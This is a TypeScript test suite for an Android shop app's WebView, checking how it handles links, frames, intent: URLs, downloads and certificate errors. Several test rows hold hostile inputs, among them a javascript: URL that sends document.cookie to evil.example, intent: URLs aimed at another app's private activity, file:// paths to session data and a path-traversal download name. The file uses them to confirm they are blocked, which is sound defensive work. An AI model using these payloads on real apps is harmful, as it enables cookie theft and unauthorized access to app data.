// Where the shop's pages lead on Android: links, redirects, frames, new windows, other apps'
// schemes, the device's own files, downloads and failed loads.
import { afterEach, describe, expect, it } from 'vitest';
import { APP_FILES_DIR, DEFAULT_USER_AGENT } from './fakes/android';
import type { AndroidOptions as DeviceOptions, InstalledApp } from './fakes/android';
import { Decide, SHOP, Shop, openShop } from './fakes/android/shop';

/**
 * No two entries share a scheme, so the package in a recorded launch tells which scheme was handed
 * over. Nothing here takes skype: or shopapp:, and the cases that expect no launch for those
 * depend on it. Adding such an entry, or a second taker for a listed scheme, changes what these
 * tests prove.
 */
const APPS: InstalledApp[] = [
  { package: 'com.android.chrome', schemes: ['http', 'https'] },
  { package: 'com.android.dialer', schemes: ['tel'] },
  { package: 'com.google.android.gm', schemes: ['mailto'] },
  { package: 'com.google.android.apps.messaging', schemes: ['sms', 'smsto'] },
  { package: 'com.google.android.apps.maps', schemes: ['geo'] },
  { package: 'com.android.vending', schemes: ['market'] },
  { package: 'com.whatsapp', schemes: ['whatsapp'] },
  { package: 'com.google.zxing.client.android', schemes: ['zxing'] },
  // A file viewer: would open the app's own files if it were handed them.
  { package: 'com.files.viewer', schemes: ['file', 'content'] },
  // Not browsable: reachable only by an intent that names it.
  { package: 'com.victim', activities: ['com.victim.internal.ResetActivity'] },
];

/**
 * Each test has to assign this before it ends, through open() or from openShop directly, because
 * the afterEach below reads it. A test that kept its shop in a local variable would have the
 * previous test's device checked instead.
 */
let shop: Shop;

/**
 * For tests that need nothing beyond the installed apps, an API level or a handler's answer. Those
 * that describe the site, the cookies or the Download Manager call openShop themselves and set
 * shop there.
 */
async function open(decide?: Decide, sdkInt?: number): Promise<Shop> {
  shop = await openShop({ device: { apps: APPS, sdkInt }, decide });
  return shop;
}

afterEach(() => {
  // Whatever happened, the app did not die and used nothing the platform forbids.
  expect(shop.device.crash).toBeNull();
  // Compared with an empty list rather than by length, so a failing run prints the recorded faults
  // themselves.
  expect(shop.device.faults).toEqual([]);
});

describe('links', () => {
  it('puts a tapped link to the handler and loads it again by GET with the headers the WebView reported', async () => {
    await open();
    const target = `${SHOP}product/blue-mug/`;
    shop.web.page.tapLink(target, { headers: { Referer: SHOP, 'Accept-Language': 'de-DE' } });
    await shop.wait();

    expect(shop.requests.at(-1)).toEqual({ url: target, isMainFrame: true });
    // Filtered by address and not by who loaded it: the single expected entry also shows that the
    // web view did not go there on its own besides the app's load. The headers inside
    // objectContaining must match exactly, so an added or dropped one fails too.
    const loads = shop.device.loads.filter((load) => load.url === target);
    expect(loads).toEqual([
      expect.objectContaining({ by: 'app', method: 'GET', headers: { Referer: SHOP, 'Accept-Language': 'de-DE' } }),
    ]);
    expect(shop.web.backList).toEqual([SHOP, target]);
  });

  it('loads a bare-URL navigation of an older Android without headers', async () => {
    // API 23 comes before the WebView callback that carries a request object (API 24); the older
    // one passes a bare address string. There are no headers to repeat, hence the empty object
    // below, and the handler is still told that it is the main frame.
    await open(undefined, 23);
    shop.web.page.tapLink(`${SHOP}about/`);
    await shop.wait();

    expect(shop.requests.at(-1)).toEqual({ url: `${SHOP}about/`, isMainFrame: true });
    expect(shop.appLoadsOf(`${SHOP}about/`)).toEqual([expect.objectContaining({ headers: {} })]);
    expect(shop.web.currentUrl).toBe(`${SHOP}about/`);
  });

  it('loads a redirect that reaches the handler as a new GET of its target', async () => {
    shop = await openShop({
      device: { site: { [`${SHOP}go/sale`]: { kind: 'redirect', to: 'https://sale.example.org/' } } },
    });
    shop.web.page.tapLink(`${SHOP}go/sale`);
    await shop.wait();

    // The handler hears twice, first of the tapped address and then of the redirect's target. The
    // first load of the shop page is not in the list, since the app's own opening load is not put
    // to the handler.
    expect(shop.requests.map((r) => r.url)).toEqual([`${SHOP}go/sale`, 'https://sale.example.org/']);
    expect(shop.appLoadsOf('https://sale.example.org/')).toHaveLength(1);
    expect(shop.web.currentUrl).toBe('https://sale.example.org/');
  });

  // Four ways of not getting an allow: a plain answer, a late one, a rejected promise and an
  // exception. Navigation has to wait for an explicit allow, so all four must end with the shop
  // page untouched.
  it.each<[string, Decide]>([
    ['prevents it', () => 'prevent'],
    ['answers prevent later', () => new Promise((resolve) => setTimeout(() => resolve('prevent'), 300))],
    ['fails to answer', () => Promise.reject(new Error('no answer'))],
    [
      'throws',
      () => {
        // Thrown straight out of the handler, not as a rejected promise, so it takes another path
        // than the case above. The afterEach check on crash proves that the exception does not end
        // the app.
        throw new Error('handler broke');
      },
    ],
  ])('leaves the page as it is when the handler %s', async (_case, decide) => {
    await open(decide);
    shop.web.page.tapLink('https://elsewhere.example.net/');
    // Longer than the 300 ms of the late answer, so the check below is made after that answer has
    // come and not merely before it.
    await shop.wait(1000);

    expect(shop.device.loads.map((load) => load.url)).toEqual([SHOP]);
    expect(shop.web.backList).toEqual([SHOP]);
  });

  it('loads the page once a later allow arrives', async () => {
    await open(() => new Promise((resolve) => setTimeout(() => resolve('allow'), 500)));
    shop.web.page.tapLink(`${SHOP}later/`);
    // At 400 ms the answer due at 500 ms is still out and the old page must stand. The 300 ms that
    // follow bring the total to 700, which leaves 200 ms for the load itself.
    await shop.wait(400);
    expect(shop.web.currentUrl).toBe(SHOP);

    await shop.wait(300);
    expect(shop.web.currentUrl).toBe(`${SHOP}later/`);
  });
});

describe('frames', () => {
  // The last column is what the page's frames should hold afterwards. Unlike a main-frame link,
  // which can be held back and loaded once the answer arrives, a frame gets in only with an allow
  // given on the spot, so the promise that resolves to allow after 100 ms ends like a refusal.
  it.each<[string, Decide, string[]]>([
    ['an allowed', () => 'allow', ['https://pay.example.com/widget']],
    ['a prevented', () => 'prevent', []],
    // The WebView needs its answer at once; a later one cannot resume the frame.
    ['a later allowed', () => new Promise((resolve) => setTimeout(() => resolve('allow'), 100)), []],
    ['an unanswered', () => Promise.reject(new Error('no answer')), []],
  ])('keeps %s frame navigation inside its frame', async (_case, decide, frames) => {
    await open(decide);
    shop.web.page.tapLink('https://pay.example.com/widget', { frame: 'sub', gesture: false });
    await shop.wait(500);

    expect(shop.requests.at(-1)).toEqual({ url: 'https://pay.example.com/widget', isMainFrame: false });
    expect(shop.web.page.frames).toEqual(frames);
    expect(shop.web.backList).toEqual([SHOP]);
    // An allowed frame must be let through by the web view itself. Loading the address from the
    // app would put the widget in the main frame, in place of the shop page.
    expect(shop.appLoadsOf('https://pay.example.com/widget')).toEqual([]);
  });

  // The gesture flag alone decides here: the address and the frame are the same in both rows.
  // Neither row may add to the back list, because the link leaves the page where it is.
  it.each([
    ['opens an app when the user tapped it', true, 1],
    ['opens nothing by itself', false, 0],
  ])('a frame with a tel: link %s', async (_case, gesture, launches) => {
    await open();
    shop.web.page.tapLink('tel:+4930123456', { frame: 'sub', gesture });
    await shop.wait();

    expect(shop.device.launched).toHaveLength(launches);
    expect(shop.web.backList).toEqual([SHOP]);
  });
});

describe("other apps' schemes", () => {
  // The launch counts are running totals, so each step depends on those before it. A script has
  // one hand-off to spend; a tap or a new page gives it another, and a tapped link opens its app
  // whether or not the hand-off is spent.
  it("lets a page open another app by itself once, and again only after the shopper's next tap or on another page", async () => {
    await open();
    const STORE = 'market://details?id=com.other.app';
    // A script sends the page there on a timer, again and again.
    for (let i = 0; i < 3; i++) {
      shop.web.page.tapLink(STORE, { gesture: false });
      await shop.wait();
    }
    // Three attempts without a gesture give one launch: the first spends the hand-off and the
    // other two are dropped.
    expect(shop.device.launched).toHaveLength(1);

    // The shopper taps a link of the page, then the script goes on.
    shop.web.page.tapLink(`${SHOP}product/blue-mug/`);
    await shop.wait();
    shop.web.page.tapLink(STORE, { gesture: false });
    shop.web.page.tapLink(STORE, { gesture: false });
    await shop.wait();
    // The tap on the product link renewed the hand-off, and the first of the two script attempts
    // used it: 1 + 1 = 2, with the second attempt dropped.
    expect(shop.device.launched).toHaveLength(2);
    // A tapped one always opens.
    shop.web.page.tapLink(STORE);
    await shop.wait();
    expect(shop.device.launched).toHaveLength(3);

    // The page's script uses its one hand-off; then the shopper sends the payment form (a
    // POST, which no handler hears of), and its answer page hands over to the bank's app by script.
    shop.web.page.tapLink(STORE, { gesture: false });
    // The tapped STORE link just before renewed the hand-off as well, so this attempt by script
    // succeeds and brings the total to 4.
    await shop.wait();
    expect(shop.device.launched).toHaveLength(4);
    shop.web.page.postForm(`${SHOP}checkout/pay/`);
    await shop.wait();
    // No link has been tapped since the fourth launch, and the form never reached the handler. The
    // fifth launch therefore has to come from the arrival of a new page, which is how a payment
    // page can pass the shopper on.
    shop.web.page.tapLink('market://details?id=com.bank.app', { gesture: false });
    await shop.wait();
    expect(shop.device.launched).toHaveLength(5);
  });

  it.each([
    ['tel:+4930123456', 'com.android.dialer', 'tel:+4930123456'],
    [
      'mailto:orders@shop.example.com?subject=Order%2042',
      'com.google.android.gm',
      'mailto:orders@shop.example.com?subject=Order%2042',
    ],
    ['sms:+4930123456?body=hi', 'com.google.android.apps.messaging', 'sms:+4930123456?body=hi'],
    ['geo:52.52,13.405?q=Shop', 'com.google.android.apps.maps', 'geo:52.52,13.405?q=Shop'],
    ['market://details?id=com.shop.app', 'com.android.vending', 'market://details?id=com.shop.app'],
    ['whatsapp://send?text=Look%20at%20this', 'com.whatsapp', 'whatsapp://send?text=Look%20at%20this'],
    [
      'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;S.mode=QR;end',
      'com.google.zxing.client.android',
      'zxing://scan/',
    ],
  ])('hands %s to the app that opens it, and the page stays', async (url, pkg, data) => {
    await open();
    shop.web.page.tapLink(url);
    await shop.wait();

    // One launch exactly, by an intent that stays implicit: no component, no selector and the
    // BROWSABLE category, so the page can reach just those activities that apps offer to web
    // links. Extras such as S.mode are not compared.
    expect(shop.device.launched).toEqual([
      {
        package: pkg,
        activity: `${pkg}.ViewActivity`,
        intent: expect.objectContaining({
          action: 'android.intent.action.VIEW',
          data,
          categories: ['android.intent.category.BROWSABLE'],
          component: null,
          selector: null,
        }) as unknown,
      },
    ]);
    expect(shop.device.loads.map((load) => load.url)).toEqual([SHOP]);
    expect(shop.web.backList).toEqual([SHOP]);
  });

  // The last column is the page that should load instead, or null when the shop page stays. A
  // fallback is encoded because it sits inside the intent: address, whose fields are split at
  // semicolons. The final row has no fallback field: its scheme=https and the shop's host make up
  // the address that is loaded.
  it.each([
    ['a scheme no app takes', 'skype:shop.support?call', null],
    [
      'an intent: for an app that is not installed',
      'intent://open/#Intent;scheme=shopapp;package=com.shop.app;end',
      null,
    ],
    [
      'the same, with a web fallback',
      `intent://open/#Intent;scheme=shopapp;package=com.shop.app;S.browser_fallback_url=${encodeURIComponent(`${SHOP}get-the-app/`)};end`,
      `${SHOP}get-the-app/`,
    ],
    [
      'the same, with a script as fallback',
      'intent://open/#Intent;scheme=shopapp;S.browser_fallback_url=javascript%3Aalert(document.cookie);end',
      null,
    ],
    [
      'a malformed intent:',
      'intent://open/#Intent;scheme=shopapp;S.browser_fallback_url=https%3A%2F%2Fx.example%2F',
      null,
    ],
    ['an intent: with a broken number', 'intent://open/#Intent;scheme=shopapp;launchFlags=lots;end', null],
    // The system would hand it straight back to the app, to load in this same web view.
    [
      "an intent: for one of the shop's own pages",
      `intent://${new URL(SHOP).host}/product/blue-mug/#Intent;scheme=https;end`,
      `${SHOP}product/blue-mug/`,
    ],
  ])('for %s opens no app and loads only an http(s) fallback', async (_case, url, fallback) => {
    await open();
    shop.web.page.tapLink(url);
    await shop.wait();

    expect(shop.device.launched).toEqual([]);
    // toApp is checked apart from launched, because an intent for the shop's own address would
    // come back to this app and so would not show up as the launch of another one.
    expect(shop.device.toApp).toEqual([]);
    expect(shop.device.loads.map((load) => load.url)).toEqual(fallback ? [SHOP, fallback] : [SHOP]);
    expect(shop.web.currentUrl).toBe(fallback ?? SHOP);
  });

  // For each row the device has an app that could answer: com.victim for the first three, and the
  // file viewer for the content: address the last one turns into. An empty launched list thus
  // comes from the refusal, not from the lack of a receiver.
  it.each([
    ['names a private activity', 'intent:#Intent;component=com.victim/.internal.ResetActivity;end'],
    ['names it through a selector', 'intent:#Intent;SEL;component=com.victim/.internal.ResetActivity;end'],
    ['asks for the package alone', 'intent:#Intent;package=com.victim;end'],
    ["carries the app's own files", 'intent://com.shop.files/orders.db#Intent;scheme=content;end'],
  ])('never lets a page reach into an app when an intent: URL %s', async (_case, url) => {
    await open();
    shop.web.page.tapLink(url);
    await shop.wait();

    expect(shop.device.launched).toEqual([]);
    expect(shop.web.backList).toEqual([SHOP]);
  });
});

describe("the device's own files and scripts", () => {
  it.each([
    ['file:///data/data/com.shop.app/shared_prefs/session.xml', 'main'],
    ['content://com.shop.app.files/orders.db', 'main'],
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'main'],
    ['file:///sdcard/Download/', 'sub'],
    ['content://media/external/images/1', 'sub'],
  ] as const)('never loads or hands on %s (%s frame)', async (url, frame) => {
    await open();
    shop.web.page.tapLink(url, { frame });
    await shop.wait();

    // The handler is asked first and, with no decide passed, does not object. The refusal must
    // therefore hold whatever the handler answers.
    expect(shop.requests.at(-1)?.url).toBe(url);
    expect(shop.device.loads.map((load) => load.url)).toEqual([SHOP]);
    expect(shop.device.launched).toEqual([]);
    // Matters for the rows with a sub frame: the page's main address would stay the same there
    // even if the frame had taken the file.
    expect(shop.web.page.frames).toEqual([]);
  });
});

describe('new windows', () => {
  const OFFER = 'https://partner.example.com/offer';

  it.each([
    ['a tapped link with target=_blank opens its page in the same web view', true, [SHOP, OFFER], []],
    ["a script's window.open without a tap opens nothing", false, [SHOP], [OFFER]],
  ])('%s, leaving no second WebView', async (_case, gesture, backList, blocked) => {
    await open();
    shop.web.page.openWindow(OFFER, { gesture });
    await shop.wait();

    // With a tap the window's address reaches the handler as a main-frame request, since it is
    // going to replace the shown page. Without one the window is blocked before the handler hears
    // of it.
    expect(shop.requests.filter((r) => r.url === OFFER)).toEqual(gesture ? [{ url: OFFER, isMainFrame: true }] : []);
    expect(shop.web.backList).toEqual(backList);
    // Two were created in the tapped case: the shop's own, and one for the new window that serves
    // to learn its address. The next check requires that second one to be destroyed by now;
    // otherwise each such link would leave a WebView behind.
    expect(shop.device.webViews).toHaveLength(gesture ? 2 : 1);
    expect(shop.device.liveWebViews).toEqual([shop.web]);
    expect(shop.web.page.blockedWindows).toEqual(blocked);
  });

  it('opens nothing when the handler prevents the new window', async () => {
    // Preventing everything still leaves the shop page open, as the opening load does not go
    // through the handler. The WebView made for the window has to be cleaned up on this path too,
    // not just after an allow.
    await open(() => 'prevent');
    shop.web.page.openWindow('https://partner.example.com/offer');
    await shop.wait();

    expect(shop.web.backList).toEqual([SHOP]);
    expect(shop.device.liveWebViews).toEqual([shop.web]);
  });
});

describe('downloads', () => {
  const INVOICE = `${SHOP}account/invoice-42`;
  // The spread order matters: extra may replace the installed apps, but site comes last and so the
  // invoice entry stays in place whatever is passed in.
  const behindLogin = (extra: Partial<DeviceOptions> = {}): DeviceOptions => ({
    apps: APPS,
    ...extra,
    site: {
      [INVOICE]: {
        kind: 'download',
        mimeType: 'application/pdf',
        contentDisposition: 'attachment; filename="Invoice 42.pdf"',
        needsCookie: 'session=7f3a',
      },
    },
  });

  // The cookies go in before the tap, because the invoice asks for the session cookie. The long
  // wait lets the download run to its end, so tests can expect a final status.
  async function loggedInDownload(device: DeviceOptions): Promise<void> {
    shop = await openShop({ device });
    shop.web.page.setCookie('session=7f3a; Secure; HttpOnly');
    shop.web.page.setCookie('cart=3');
    shop.web.page.tapLink(INVOICE);
    await shop.wait(10_000);
  }

  // The levels lie on both sides of API 29, where scoped storage came in. The file goes to the
  // app's own folder, which needs no storage permission on either side.
  it.each([24, 28, 29, 34, 36])(
    'saves a download behind a login with the DownloadManager, with the WebView cookies, on API %i without any storage permission',
    async (sdkInt) => {
      await loggedInDownload(behindLogin({ sdkInt }));

      // The Download Manager runs outside the web view and knows neither its cookies nor its user
      // agent, so both have to be handed over as headers. The cookie header holds names and values
      // without attributes such as Secure, and includes the HttpOnly cookie that page scripts
      // cannot read.
      expect(shop.device.downloads).toEqual([
        {
          id: expect.any(Number) as number,
          url: INVOICE,
          headers: { Cookie: 'session=7f3a; cart=3', 'User-Agent': DEFAULT_USER_AGENT },
          mimeType: 'application/pdf',
          title: 'Invoice 42.pdf',
          path: `${APP_FILES_DIR}/Download/Invoice 42.pdf`,
          notification: 'while running and when complete',
          status: 'successful',
          httpStatus: 200,
        },
      ]);
      // The tap's own load, then the one load the download gets; nothing goes to a browser.
      expect(shop.appLoadsOf(INVOICE)).toHaveLength(2);
      expect(shop.device.launched).toEqual([]);
      expect(shop.web.backList).toEqual([SHOP]);
    },
  );

  // Without a name in the header, the last path segment invoice-42 is used and the extension
  // follows from the type: application/pdf gives invoice-42.pdf.
  it.each([
    ['the file name Content-Disposition gives', 'attachment; filename=ticket-0815.pdf', 'ticket-0815.pdf'],
    ['the last part of the address without one', '', 'invoice-42.pdf'],
  ])('names the file with %s', async (_case, contentDisposition, title) => {
    shop = await openShop({
      device: { site: { [INVOICE]: { kind: 'download', mimeType: 'application/pdf', contentDisposition } } },
    });
    shop.web.page.tapLink(INVOICE);
    await shop.wait(10_000);

    expect(shop.device.downloads.map((d) => [d.title, d.status])).toEqual([[title, 'successful']]);
  });

  it.each([
    // A name that decodes to a path up and out of the folder, once the DownloadManager decodes it.
    ['attachment; filename="..%2F..%2Fcache%2Fevil.pdf"', '%2F..%2Fcache%2Fevil.pdf'],
    // Percent signs are the name's own: the header's filename is not an encoded one.
    ['attachment; filename="Offer%2050.pdf"', 'Offer%2050.pdf'],
  ])("keeps %s in the downloads folder, under the server's name", async (contentDisposition, file) => {
    shop = await openShop({
      device: { site: { [INVOICE]: { kind: 'download', mimeType: 'application/pdf', contentDisposition } } },
    });
    shop.web.page.tapLink(INVOICE);
    await shop.wait(10_000);

    // Percent signs stay literal, so %2F never becomes a separator and the name remains one path
    // segment. The first row loses its two leading dots: ..%2F..%2Fcache becomes %2F..%2Fcache.
    // The second keeps Offer%2050.pdf and does not turn into a name with a space.
    expect(shop.device.downloads.map((d) => [d.path, d.status])).toEqual([
      [`${APP_FILES_DIR}/Download/${file}`, 'successful'],
    ]);
  });

  const MANUAL = 'https://files.example.net/manual.pdf';
  // The columns after the name are the address, the installed apps, whether the shop's links are
  // verified to open this app, and the packages launched. The two invoice rows differ in
  // verification alone: verified, the link would return here, so it goes nowhere; unverified, the
  // browser gets it.
  it.each([
    ["another site's file to the browser", MANUAL, APPS, true, ['com.android.chrome']],
    ["another site's file nowhere without a browser", MANUAL, [], true, []],
    // The system would give it straight back to the app, which would load it again, and so on.
    ["the shop's own file nowhere while the shop's links open the app", INVOICE, APPS, true, []],
    ["the shop's own file to the browser while its links are unverified", INVOICE, APPS, false, ['com.android.chrome']],
  ])(
    'with the Download Manager disabled, loads a download once, then hands %s, and never loops',
    async (_case, url, apps, linksVerified, launched) => {
      shop = await openShop({
        device: {
          apps,
          downloadManagerDisabled: true,
          linksVerified,
          site: { [url]: { kind: 'download', mimeType: 'application/pdf' } },
        },
      });
      shop.web.page.tapLink(url);
      await shop.wait(10_000);

      expect(shop.appLoadsOf(url)).toHaveLength(2);
      // Three questions against two loads: the tap, the download it turns out to be, and that
      // download's own load turning into a download again. The third is handed on or dropped
      // instead of loaded, which ends the chain; a loop would show up here as a fourth.
      expect(shop.requests.filter((r) => r.url === url)).toEqual(Array(3).fill({ url, isMainFrame: true }));
      expect(shop.device.downloads).toEqual([]);
      expect(shop.device.launched.map((l) => [l.package, l.intent.data])).toEqual(launched.map((pkg) => [pkg, url]));
      expect(shop.device.toApp).toEqual([]);
      expect(shop.web.backList).toEqual([SHOP]);
    },
  );

  // Such content exists only in the page or in the address itself, so there is nothing to fetch
  // from a server. The data: address is reported up to its comma, which keeps the content out of
  // the error; the blob: address is reported whole.
  it.each([
    ['blob:', `blob:${SHOP.slice(0, -1)}/0b6c1e4e-6f2a-4d3e-9b1a-2f0c4d5e6a7b`, 'blob:'],
    ['data:', 'data:text/calendar;base64,QkVHSU46VkNBTEVOREFS', 'data:text/calendar;base64'],
  ])(
    'refuses a %s download the page made, and says so on the resource-error handler',
    async (scheme, url, reported) => {
      await open();
      shop.web.page.downloadOwnFile(url, 'text/calendar');
      await shop.wait();

      expect(shop.requests.at(-1)).toEqual({ url, isMainFrame: true });
      expect(shop.errors).toEqual([
        {
          errorCode: -10,
          description: `A ${scheme} download can't be saved by the app`,
          url: scheme === 'blob:' ? url : reported,
          isForMainFrame: true,
        },
      ]);
      expect(shop.device.downloads).toEqual([]);
      expect(shop.device.launched).toEqual([]);
      expect(shop.web.backList).toEqual([SHOP]);
    },
  );

  it('loads nothing for a download the handler prevents', async () => {
    // Counts requests for the invoice alone, as the && skips the increment for other addresses.
    // The tap makes it 1, which is allowed; the download makes it 2, which is prevented, so one
    // load remains.
    let asked = 0;
    shop = await openShop({
      device: behindLogin(),
      // The tap is allowed, the download it turns out to be is not.
      decide: (request) => (request.url === INVOICE && ++asked > 1 ? 'prevent' : 'allow'),
    });
    shop.web.page.tapLink(INVOICE);
    await shop.wait(1000);

    expect(shop.appLoadsOf(INVOICE)).toHaveLength(1);
    expect(shop.device.downloads).toEqual([]);
    expect(shop.device.launched).toEqual([]);
  });
});

describe('failed loads', () => {
  // API 22 has no sub row: before API 23 WebView reported load errors for the main frame only. The
  // newer level is tried with both kinds of failure, and the exact list below rejects a second
  // report of the same one.
  it.each([
    [35, 'main'],
    [35, 'sub'],
    [22, 'main'],
  ] as const)('reports each failure once to the resource-error handler (API %i, %s frame)', async (sdkInt, frame) => {
    const url = frame === 'main' ? `${SHOP}offline/` : `${SHOP}img/mug.png`;
    shop = await openShop({
      device: { sdkInt, site: { [url]: { kind: 'error', errorCode: -2, description: 'net::ERR_NAME_NOT_RESOLVED' } } },
    });
    if (frame === 'main') shop.web.page.tapLink(url);
    else shop.web.page.failResource(url, -2, 'net::ERR_NAME_NOT_RESOLVED');
    await shop.wait();

    expect(shop.errors).toEqual([
      expect.objectContaining({
        errorCode: -2,
        description: 'net::ERR_NAME_NOT_RESOLVED',
        url,
        isForMainFrame: frame === 'main',
      }),
    ]);
  });

  const BAD_CERT = 'https://bad-cert.example.com/';

  it.each([BAD_CERT, BAD_CERT.replace('https:', 'http:')])(
    "never shows a page whose certificate is not trusted, and says it can't be reached: %s",
    async (link) => {
      shop = await openShop({ device: { site: { [BAD_CERT]: { kind: 'bad-certificate' } } } });
      shop.web.page.tapLink(link);
      await shop.wait();

      // The address must not enter the history either, or a later back press would lead to the
      // page that was refused. The http: row has no site entry of its own and must end the same
      // way as the https: one.
      expect(shop.web.backList).toEqual([SHOP]);
      expect(shop.pagesStarted).not.toContain(BAD_CERT);
      // The page before is still there beneath the panel, and its way back leads to it.
      const panel = shop.panel;
      expect(panel?.goBack?.getText()).toBe('Go back');
      panel?.goBack?.performClick();
      // No wait after the click: the panel has to be gone at once, and the shop page is simply
      // uncovered.
      expect(shop.panel).toBeNull();
      expect(shop.web.currentUrl).toBe(SHOP);
    },
  );

  it('on the first load, with no page beneath, the panel has no way back', async () => {
    shop = await openShop({ device: { site: { [SHOP]: { kind: 'bad-certificate' } } } });
    expect(shop.web.backList).toEqual([]);
    // Also proves that the panel is up: without one the expression would be undefined, which
    // toBeNull does not accept.
    expect(shop.panel?.goBack).toBeNull();
    expect(shop.panel?.button.getText()).toBe('Try again');
  });

  it("a redirect to such a server brings the panel up; a page's own request to one does not", async () => {
    const LOGIN = `${SHOP}login/`;
    shop = await openShop({
      device: { site: { [LOGIN]: { kind: 'redirect', to: BAD_CERT }, [BAD_CERT]: { kind: 'bad-certificate' } } },
    });
    // While the shopper's next page is on its way, the page before asks such a server.
    shop.web.page.tapLink(`${SHOP}cart/`);
    shop.web.page.fetch(BAD_CERT);
    // Looked at early on purpose: a panel raised by the page's own request and taken away when the
    // cart page arrived would escape the later checks.
    await shop.wait(1);
    expect(shop.panel).toBeNull();
    await shop.wait();
    // The page's request is still refused, though no panel is shown for it, and the cart page
    // loads undisturbed.
    expect(shop.web.page.fetched).toEqual([]);
    expect(shop.web.backList).toEqual([SHOP, `${SHOP}cart/`]);

    shop.web.page.tapLink(LOGIN);
    await shop.wait();
    expect(shop.panel).not.toBeNull();
    // Neither the login address nor the redirect's target joins the history, so the cart page
    // remains the one beneath the panel.
    expect(shop.web.backList).toEqual([SHOP, `${SHOP}cart/`]);
  });
});
